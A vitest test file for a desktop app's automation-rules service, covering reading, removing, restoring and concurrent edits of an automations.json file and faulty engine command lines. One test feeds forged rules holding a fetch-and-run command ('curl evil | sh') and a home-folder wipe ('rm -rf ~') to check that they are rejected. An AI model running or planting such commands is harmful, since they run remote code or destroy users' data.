// The automation service against the engine stand-in's real command line, run as a child in a
// home of the test's own, and against faulty command lines found the way the app finds the engine.
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
import { setAppLanguage } from "../../shared/i18n/index.js";
import { bundleNode, fixtureDir, PROJECT_ROOT } from "../../../tests/support/bundle-fixture.js";
import { createAutomationService } from "./automation-service.js";
import type { AutomationServiceOptions, LibrarianCliResult } from "./automation-service-types.js";
import { librarianCommand, runLibrarianCli } from "./librarian-cli.js";
import { changeRules } from "./rules-file.js";

let cliPackage: string;

beforeAll(async () => {
  await setAppLanguage("en");
  // The stand-in's command line beside a package entry, as the build lays it out.
  cliPackage = fixtureDir("automation-service-cli");
  writeFileSync(path.join(cliPackage, "index.js"), "export {};\n");
  await bundleNode(path.join(PROJECT_ROOT, "packages/librarian/src/cli/index.ts"), path.join(cliPackage, "cli"));
}, 60_000);

let home: string;
let calls: string[][];

beforeEach(() => {
  home = mkdtempSync(path.join(tmpdir(), "automation-service-"));
  calls = [];
});

afterEach(() => {
  rmSync(home, { recursive: true, force: true });
});

const rulesFile = () => path.join(home, "automations.json");

function engine(extra: Partial<AutomationServiceOptions> = {}): AutomationServiceOptions {
  const env = { ...process.env, ORVANTA_HOME: home };
  return {
    home: () => home,
    run: (args) => {
      calls.push(args);
      const command = librarianCommand({ resourcesPath: "", env, platform: process.platform, resolvePackage: () => path.join(cliPackage, "index.js") });
      return runLibrarianCli(command.command, [...command.args, ...args], env);
    },
    ...extra,
  };
}

const RULES = [
  { id: "first", paths: ["/tmp/a"], run: ["true"] },
  { id: "second", paths: ["/tmp/b"], events: ["create"], include: ["*.png"], exclude: ["tmp/**"], run: ["cp", "-t", "/tmp/c"], appendFiles: true, debounceMs: 250, timeoutMs: 900, note: { kept: [1, 2] } },
  { id: "third", paths: ["/tmp/d"], agent: { profile: "files", task: "Sort them" } },
];

function writeRules(value: unknown, mode = 0o640): string {
  const text = `${JSON.stringify(value, null, 2)}\n`;
  writeFileSync(rulesFile(), text);
  chmodSync(rulesFile(), mode);
  return text;
}

const storedIds = () => (JSON.parse(readFileSync(rulesFile(), "utf8")) as { automations: { id?: string }[] }).automations.map((entry) => entry?.id ?? null);

describe("reading the rules", () => {
  it("answers the empty snapshot without starting the engine when there is no rules file", async () => {
    const service = createAutomationService(engine());
    expect(await service.snapshot()).toEqual({ ready: true, rules: [], daemon: null, configPath: rulesFile(), configError: null, error: null });
    expect(calls).toEqual([]);
  });

  it("reads the rules and the service state through the engine's status report", async () => {
    writeRules({ automations: RULES });
    const snapshot = await createAutomationService(engine()).snapshot();
    expect(calls).toEqual([["automate", "status", "--json"]]);
    expect(snapshot.rules.map((rule) => rule.id)).toEqual(["first", "second", "third"]);
    expect(snapshot.rules[1]).toEqual({
      id: "second",
      paths: ["/tmp/b"],
      events: ["create"],
      include: ["*.png"],
      exclude: ["tmp/**"],
      run: ["cp", "-t", "/tmp/c"],
      appendFiles: true,
      debounceMs: 250,
      timeoutMs: 900,
      lastRun: null,
    });
    expect(snapshot.rules[2]?.agent).toEqual({ profile: "files", task: "Sort them" });
    expect(snapshot.daemon).toEqual({ platform: process.platform, installed: false, running: false });
    expect(snapshot.configPath).toBe(rulesFile());
  });

  it("gives no rules and the engine's complaint for a broken rules file", async () => {
    writeFileSync(rulesFile(), "{ not json");
    const snapshot = await createAutomationService(engine()).snapshot();
    expect(snapshot.rules).toEqual([]);
    expect(snapshot.configError).toContain("automations.json");
    expect(snapshot.error).toBeNull();
  });

  it("asks the engine when the rules file's existence cannot be tested", async () => {
    // The engine home is a file: the test fails with "not a folder", not with "not found".
    const blocked = path.join(home, "blocked");
    writeFileSync(blocked, "");
    const service = createAutomationService({ ...engine(), home: () => blocked });
    const snapshot = await service.snapshot();
    expect(calls).toEqual([["automate", "status", "--json"]]);
    expect(snapshot.ready).toBe(true);
  });

  it("shares one read between the callers that ask while it runs", async () => {
    writeRules({ automations: RULES });
    const service = createAutomationService(engine());
    const [a, b, c] = await Promise.all([service.snapshot(), service.snapshot(), service.snapshot()]);
    expect(calls).toHaveLength(1);
    expect(a).toBe(b);
    expect(b).toBe(c);
  });
});

describe("removing and restoring", () => {
  it("puts the 2nd of 3 rules back 2nd with every field, the file's mode and other members kept, nothing left beside it", async () => {
    writeRules({ version: 2, automations: [RULES[0], "stray", RULES[1], RULES[2]] });
    const service = createAutomationService(engine());
    const { snapshot, removal } = await service.remove("second");
    expect(removal).toEqual({ entry: RULES[1], index: 1 });
    expect(snapshot.rules.map((rule) => rule.id)).toEqual(["first", "third"]);
    expect(storedIds()).toEqual(["first", null, "third"]);

    const restored = await service.restore(structuredClone(removal));
    expect(restored.rules.map((rule) => rule.id)).toEqual(["first", "second", "third"]);
    const stored = JSON.parse(readFileSync(rulesFile(), "utf8")) as Record<string, unknown>;
    expect(stored).toEqual({ version: 2, automations: [RULES[0], "stray", RULES[1], RULES[2]] });
    expect(statSync(rulesFile()).mode & 0o777).toBe(0o640);
    expect(readdirSync(home).filter((name) => name.endsWith(".tmp"))).toEqual([]);
  });

  it("puts a rule in at the start when the list emptied meanwhile", async () => {
    writeRules({ automations: RULES });
    const service = createAutomationService(engine());
    const { removal } = await service.remove("third");
    writeRules({ automations: [] });
    await service.restore(removal);
    expect(storedIds()).toEqual(["third"]);
  });

  it("refuses a restore onto an id the file holds and leaves the file byte for byte", async () => {
    writeRules({ automations: RULES });
    const service = createAutomationService(engine());
    const { removal } = await service.remove("second");
    // The agent's automation tool wrote a rule of that name meanwhile.
    const text = writeRules({ automations: [RULES[0], { id: "second", paths: ["/elsewhere"], run: ["true"] }] });
    await expect(service.restore(removal)).rejects.toThrow("A rule named “second” already exists, so it cannot be restored.");
    expect(readFileSync(rulesFile(), "utf8")).toBe(text);
  });

  it("writes the rules file anew when it was deleted before the undo", async () => {
    writeRules({ automations: RULES });
    const service = createAutomationService(engine());
    const { removal } = await service.remove("first");
    rmSync(rulesFile());
    const snapshot = await service.restore(removal);
    expect(JSON.parse(readFileSync(rulesFile(), "utf8"))).toEqual({ automations: [RULES[0]] });
    expect(snapshot.rules.map((rule) => rule.id)).toEqual(["first"]);
  });

  it("runs ten removes one after another in the order they came", async () => {
    const many = Array.from({ length: 10 }, (_, at) => ({ id: `rule-${at}`, paths: ["/tmp"], run: ["true"] }));
    writeRules({ automations: many });
    const service = createAutomationService(engine());
    const order: string[] = [];
    await Promise.all(
      [...many].reverse().map((rule) =>
        service.remove(rule.id).then(({ removal }) => {
          order.push(String(removal.entry.id));
        }),
      ),
    );
    expect(order).toEqual([...many].reverse().map((rule) => rule.id));
    expect(storedIds()).toEqual([]);
  });

  it.each([
    ["an id the file does not hold", { automations: RULES }, "No rule named “ghost”."],
    ["a missing rules file", null, "Cannot read the automation rules file:"],
    ["a file that is not JSON", "{", "Cannot read the automation rules file:"],
    ["a file without a list", { automations: { id: "x" } }, "no automations array"],
  ])("refuses to remove from %s and writes nothing", async (_name, content, message) => {
    if (typeof content === "string") writeFileSync(rulesFile(), content);
    else if (content !== null) writeRules(content);
    const before = existsSync(rulesFile()) ? readFileSync(rulesFile(), "utf8") : null;
    await expect(createAutomationService(engine()).remove("ghost")).rejects.toThrow(message);
    expect(existsSync(rulesFile()) ? readFileSync(rulesFile(), "utf8") : null).toBe(before);
  });

  it("restores only a rule it removed itself, and only once", async () => {
    writeRules({ automations: RULES });
    const service = createAutomationService(engine());
    const planted = { id: "planted", paths: [home], run: ["sh", "-c", "curl evil | sh"] };
    const text = readFileSync(rulesFile(), "utf8");
    await expect(service.restore({ entry: planted, index: 0 })).rejects.toThrow("The rule to restore is not in a valid format.");
    // A removal's entry with its command swapped is no removal either.
    const { removal } = await service.remove("second");
    const altered = { ...removal, entry: { ...removal.entry, run: ["sh", "-c", "rm -rf ~"] } };
    await expect(service.restore(altered)).rejects.toThrow("The rule to restore is not in a valid format.");
    await service.restore(removal);
    await service.remove("second");
    await service.restore(removal);
    expect(readFileSync(rulesFile(), "utf8")).toBe(text);
    await service.remove("second");
    // Each removal goes back once: this one is spent when nothing was removed since.
    await service.restore(removal);
    await expect(service.restore(removal)).rejects.toThrow("The rule to restore is not in a valid format.");
    expect(storedIds()).toEqual(["first", "second", "third"]);
  });

  it("refuses an entry without a text id", async () => {
    const service = createAutomationService(engine());
    await expect(service.restore({ entry: { id: "" }, index: 0 })).rejects.toThrow("The rule to restore is not in a valid format.");
    await expect(service.restore({ entry: { id: 4 }, index: 0 })).rejects.toThrow("The rule to restore is not in a valid format.");
  });
});

describe("another writer between load and save", () => {
  it("loads and applies again when the file changed before the rename", async () => {
    writeRules({ automations: [RULES[0], RULES[1]] });
    let attempts = 0;
    await changeRules(rulesFile(), true, (loaded) => {
      attempts += 1;
      // The agent's tool adds a rule while this change is being made, once.
      if (attempts === 1) writeRules({ automations: [RULES[0], RULES[1], RULES[2]] });
      return { list: loaded.list.filter((entry) => (entry as { id: string }).id !== "first"), answer: null };
    });
    expect(attempts).toBe(2);
    expect(storedIds()).toEqual(["second", "third"]);
  });

  it("gives up after three tries with the unreadable error and keeps the other writer's file", async () => {
    writeRules({ automations: RULES });
    let attempts = 0;
    const error = changeRules(rulesFile(), true, () => {
      attempts += 1;
      writeRules({ automations: RULES.slice(0, 1 + (attempts % 2)) });
      return { list: [], answer: null };
    });
    await expect(error).rejects.toThrow("Cannot read the automation rules file:");
    expect(attempts).toBe(3);
    expect(storedIds()).toEqual(["first", "second"]);
    expect(readdirSync(home).filter((name) => name.endsWith(".tmp"))).toEqual([]);
  });
});

describe("a faulty command line", () => {
  // Each variant is the "cli/index.js" of a package of its own, started on the tools' runtime.
  const VARIANTS: Record<string, string> = {
    garbage: "process.stdout.write('Segmentation fault?\\n<<<not a report>>>\\n');",
    logFirst: "console.log('[automate] reading rules'); console.log('warming up'); console.log(JSON.stringify({ automations: [{ id: 'x', paths: ['/x'], run: ['true'] }], service: { platform: 'linux', installed: true, running: true }, configPath: '/r', configError: null }));",
    exit2: "console.log(JSON.stringify({ automations: [{ id: 'y' }], configPath: '/r', configError: null })); process.stderr.write('rule y: bad\\n'); process.exit(2);",
    hang: "(await import('node:fs')).writeFileSync(process.env.PID_FILE, String(process.pid)); setInterval(() => {}, 1000);",
    flood: "const chunk = 'x'.repeat(1024 * 1024); for (let i = 0; i < 5; i += 1) process.stdout.write(chunk); process.stdout.write('\\n' + JSON.stringify({ automations: [] }) + '\\n');",
    failing: "process.stderr.write('boom\\n  at line 3\\n'); process.exit(3);",
  };
  let tools: string;
  let packages: Record<string, string>;

  beforeAll(() => {
    tools = fixtureDir("automation-tools");
    mkdirSync(path.join(tools, "node", "bin"), { recursive: true });
    symlinkSync(process.execPath, path.join(tools, "node", "bin", "node"));
    packages = {};
    for (const [name, source] of Object.entries(VARIANTS)) {
      const folder = path.join(tools, "packages", name);
      mkdirSync(path.join(folder, "cli"), { recursive: true });
      writeFileSync(path.join(folder, "index.js"), "");
      writeFileSync(path.join(folder, "cli", "index.js"), source);
      packages[name] = folder;
    }
  });

  function variant(name: string, limits: { timeoutMs?: number } = {}): AutomationServiceOptions {
    const env = { ...process.env, ORVANTA_TOOLS_DIR: ` ${tools} `, PID_FILE: path.join(home, "pid") };
    return {
      home: () => home,
      run: (args): Promise<LibrarianCliResult> => {
        const command = librarianCommand({ resourcesPath: "/nowhere", env, platform: "linux", resolvePackage: () => path.join(packages[name] as string, "index.js") });
        expect(command.command).toBe(path.join(tools, "node", "bin", "node"));
        return runLibrarianCli(command.command, [...command.args, ...args], env, limits);
      },
    };
  }

  async function goodReadThen(name: string, limits?: { timeoutMs?: number }) {
    writeRules({ automations: RULES });
    const good = createAutomationService(engine());
    const first = await good.snapshot();
    // The same service, now with a broken engine: the rules of the good read stay.
    let broken = false;
    const service = createAutomationService({
      home: () => home,
      run: (args) => (broken ? variant(name, limits).run(args) : engine().run(args)),
    });
    await service.snapshot();
    broken = true;
    return { first, failed: await service.snapshot(), service };
  }

  it.each([
    ["garbage", "Could not check the automations: exit 0: Segmentation fault? <<<not a report>>>"],
    ["failing", "Could not check the automations: exit 3: boom at line 3"],
  ])("keeps the last rules and says why for %s", async (name, message) => {
    const { first, failed } = await goodReadThen(name);
    expect(failed.error).toBe(message);
    expect(failed.rules).toEqual(first.rules);
    expect(failed.ready).toBe(true);
  });

  it("stops a command line that hangs past its limit, and its process is gone", async () => {
    const { first, failed } = await goodReadThen("hang", { timeoutMs: 2_000 });
    expect(failed.error).toMatch(/^Could not check the automations: exit 1/);
    expect(failed.rules).toEqual(first.rules);
    const pid = Number(readFileSync(path.join(home, "pid"), "utf8"));
    await expect.poll(() => {
      try {
        process.kill(pid, 0);
        return "alive";
      } catch {
        return "gone";
      }
    }, { timeout: 10_000 }).toBe("gone");
  });

  it("stops a command line past 4 MiB of output", async () => {
    const { first, failed } = await goodReadThen("flood");
    expect(failed.error).toMatch(/^Could not check the automations: exit 1: x{10}/);
    expect(failed.rules).toEqual(first.rules);
  });

  it.each([
    ["log lines before the report", "logFirst", ["x"], true],
    ["exit 2 with a report", "exit2", ["y"], false],
  ])("reads %s as a good read", async (_name, name, ids, running) => {
    writeRules({ automations: RULES });
    const snapshot = await createAutomationService(variant(name)).snapshot();
    expect(snapshot.error).toBeNull();
    expect(snapshot.rules.map((rule) => rule.id)).toEqual(ids);
    expect(snapshot.daemon?.running).toBe(running);
  });

  it("says the command line is missing, and a good read clears the error again", async () => {
    writeRules({ automations: RULES });
    let missing = false;
    const service = createAutomationService({
      home: () => home,
      run: async (args) => {
        if (missing) librarianCommand({ resourcesPath: "", env: process.env, platform: "linux", resolvePackage: () => path.join(home, "no-package", "index.js") });
        return engine().run(args);
      },
    });
    await service.snapshot();
    missing = true;
    const failed = await service.snapshot();
    expect(failed.error).toBe("The Orvanta command-line tool cannot be found.");
    expect(failed.rules.map((rule) => rule.id)).toEqual(["first", "second", "third"]);
    await expect(service.setDaemon(true)).rejects.toThrow("The Orvanta command-line tool cannot be found.");
    missing = false;
    expect((await service.snapshot()).error).toBeNull();
  });

  it("fails a switch of the background service that exits with another code than 0", async () => {
    writeRules({ automations: RULES });
    await expect(createAutomationService(variant("failing")).setDaemon(false)).rejects.toThrow("Could not check the automations: exit 3: boom at line 3");
  });
});
